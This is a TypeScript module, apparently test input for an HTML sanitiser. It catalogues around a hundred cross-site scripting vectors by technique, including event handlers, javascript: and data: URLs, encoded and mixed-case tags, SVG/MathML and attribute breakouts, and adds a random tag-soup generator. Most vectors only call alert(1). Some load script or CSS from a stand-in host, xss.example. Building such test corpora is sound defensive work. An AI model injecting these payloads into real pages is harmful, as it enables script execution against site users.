// Known cross-site scripting vectors, grouped by the trick they use, and a generator of random tag soup
// built from the same pieces. Every vector that tries to run code calls alert(1), so a browser run can
// count dialogs. "ok.example" stands for a harmless https image host.

export type XssVectorKind =
  | 'script'
  | 'event handler'
  | 'javascript: URL'
  | 'data: URL'
  | 'encoded or mixed case'
  | 'SVG and MathML'
  | 'unclosed and nested'
  | 'attribute breakout'
  | 'CSS'
  | 'other markup';

export type XssVector = Readonly<{ kind: XssVectorKind; html: string }>;

const vectors = (kind: XssVectorKind, ...html: string[]): XssVector[] => html.map((text) => ({ kind, html: text }));

export const XSS_VECTORS: readonly XssVector[] = Object.freeze([
  ...vectors(
    'script',
    '<script>alert(1)</script>',
    '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>',
    '<ScRiPt>alert(1)</sCrIpT >',
    '<script/xss src="https://xss.example/x.js"></script>',
    '<<script>alert(1);//<</script>',
    '<script>alert(1)',
    '<scr<script>ipt>alert(1)</scr</script>ipt>',
    '<script\ttype="text/javascript">alert(1);</script>',
    '<script src=//xss.example/a.js?<b>',
    '</script><script>alert(1)</script>',
    '<script>document.write("<img src=x onerror=alert(1)>")</script>',
  ),
  ...vectors(
    'event handler',
    '<img src=x onerror=alert(1)>',
    '<IMG SRC="https://ok.example/a.png" onerror="alert(1)">',
    '<body onload=alert(1)>',
    '<div onmouseover="alert(1)">hover</div>',
    '<img src="https://ok.example/a.png"/onerror=alert(1)>',
    '<img src=https://ok.example/a.png onload=alert(1) alt="x">',
    '<p onclick=alert(1)>x</p>',
    '<details open ontoggle=alert(1)>',
    '<input autofocus onfocus=alert(1)>',
    '<video><source onerror="alert(1)">',
    '<marquee onstart=alert(1)>x</marquee>',
    '<xss onafterscriptexecute=alert(1)><script>1</script>',
    '<img\nsrc="https://ok.example/a.png"\nonerror="alert(1)">',
  ),
  ...vectors(
    'javascript: URL',
    '<a href="javascript:alert(1)">x</a>',
    '<img src="javascript:alert(1)">',
    '<img src=JaVaScRiPt:alert(1)>',
    '<img src="jav&#x09;ascript:alert(1)">',
    '<img src="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">',
    '<img src="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">',
    '<img src=" javascript:alert(1)">',
    '<a href="&#14;javascript:alert(1)">x</a>',
    '<iframe src="javascript:alert(1)"></iframe>',
    '<form action="javascript:alert(1)"><input type=submit></form>',
    '<button formaction="javascript:alert(1)">x</button>',
  ),
  ...vectors(
    'data: URL',
    '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
    '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
    '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>',
    '<img src="data:image/png;base64,iVBORw0KGgo=" onerror=alert(1)>',
    '<img src="data:image/jpg;base64,AAAA">',
    '<img src="data:image/png,<svg onload=alert(1)>">',
    '<embed src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<img src=data:image/svg+xml;base64,PHN2Zz4= >',
  ),
  ...vectors(
    'encoded or mixed case',
    '&lt;script&gt;alert(1)&lt;/script&gt;',
    '&#60;script&#62;alert(1)&#60;/script&#62;',
    '<IMG SRC=&#x68;ttps://ok.example/a.png onerror=alert(1)>',
    '<iMg sRc="HTTPS://ok.example/a.png" OnErRoR=alert(1)>',
    '<img src="https:&#x2F;&#x2F;ok.example/a.png" onerror=alert(1)>',
    '<sCrIpT>alert(1)</ScRiPt>',
    '\u003cscript\u003ealert(1)\u003c/script\u003e',
  ),
  ...vectors(
    'SVG and MathML',
    '<svg onload=alert(1)>',
    '<svg/onload=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<math href="javascript:alert(1)">CLICK</math>',
    '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
    '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>',
    '<svg><style><img src=x onerror=alert(1)></style></svg>',
  ),
  ...vectors(
    'unclosed and nested',
    '<img src="https://ok.example/a.png" onerror="alert(1)"',
    '<div><p><span onmouseover=alert(1)>x',
    '<<img src=x onerror=alert(1)//<',
    '<scri<!-- -->pt>alert(1)</script>',
    '<!--<img src="--><img src=x onerror=alert(1)//">',
    '<style><img src="</style><img src=x onerror=alert(1)//">',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<title><img src="</title><img src=x onerror=alert(1)>"></title>',
    '<textarea><img src="</textarea><img src=x onerror=alert(1)>"></textarea>',
    '<iframe><iframe></iframe><script>alert(1)</script></iframe>',
    '<table><tr><td><form><script>alert(1)</script>',
  ),
  ...vectors(
    'attribute breakout',
    '<img src="https://ok.example/a.png" alt="x" onerror="alert(1)">',
    '<img alt=\'"><script>alert(1)</script>\' src="https://ok.example/a.png">',
    '<img src=\'https://ok.example/a.png"onerror=alert(1)//\'>',
    '<img src=https://ok.example/a.png alt=x"onerror=alert(1)>',
    '<img src="https://ok.example/a.png&quot; onerror=&quot;alert(1)">',
    '<img src="https://ok.example/a.png&#34; onerror=&#34;alert(1)">',
    '<img src="https://ok.example/a.png&amp;#34;onerror=alert(1)">',
    '<img src=`https://ok.example/a.png`onerror=alert(1)>',
    '<img """><script>alert(1)</script>">',
    '<img src="https://ok.example/a.png" alt="&#34;&#62;&#60;script&#62;alert(1)&#60;/script&#62;">',
  ),
  ...vectors(
    'CSS',
    '<div style="width: expression(alert(1))">x</div>',
    '<style>@import \'https://xss.example/x.css\';</style>',
    '<span style="background-image:url(\'javascript:alert(1)\')">x</span>',
    '<link rel="stylesheet" href="https://xss.example/x.css">',
    '<p style="behavior: url(xss.htc)">x</p>',
    '<DiV sTyLe="background:url(javascript:alert(1))">x</DiV>',
  ),
  ...vectors(
    'other markup',
    '<base href="https://xss.example/">',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
    '<!doctype html><html><head><script>alert(1)</script></head></html>',
    '<img srcset="javascript:alert(1)" src="https://ok.example/a.png">',
    '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
    '<image src=x onerror=alert(1)>',
    '<plaintext><img src=x onerror=alert(1)>',
    '<template><script>alert(1)</script></template>',
    '<a href="https://ok.example">https link</a>',
    '<p>x</p\u0000><script>alert(1)</script>',
    '<isindex type=image src=1 onerror=alert(1)>',
    '<object type="text/x-scriptlet" data="https://xss.example/x"></object>',
  ),
]);

// Pieces that, joined at random, make the situations a tokenising sanitiser must survive.
const SOUP_PIECES = [
  '<', '>', '</', '/', '/>', ' ', '\n', '\t', '=', '"', "'", '`', '&', '&#', '&amp;', ';', '<!--', '-->', '<!',
  'x6A;', '104;', 'x', 'a', 'p', 'b', 'div', 'td', 'table', 'img', 'IMG', 'script', 'SCRIPT', 'svg', 'math',
  'style', 'iframe', 'form', 'object', 'a', 'href', 'src', 'alt', 'onerror', 'onload', 'style=', 'srcset',
  'javascript:', 'JaVaScRiPt:', 'alert(1)', 'https://ok.example/a.png', 'http://x.example/', 'data:image/png;base64,AAAA',
  'data:image/svg+xml;base64,PHN2Zz4=', 'data:text/html,', 'expression(', 'url(', '_', '\u0000', 'é', '한',
];

/** A random string of tag soup from the pieces above, of up to `maxPieces` pieces. */
export function randomTagSoup(random: () => number, maxPieces = 40): string {
  const count = 1 + Math.floor(random() * maxPieces);
  let soup = '';
  for (let index = 0; index < count; index += 1) {
    soup += SOUP_PIECES[Math.floor(random() * SOUP_PIECES.length)] ?? '';
  }
  return soup;
}
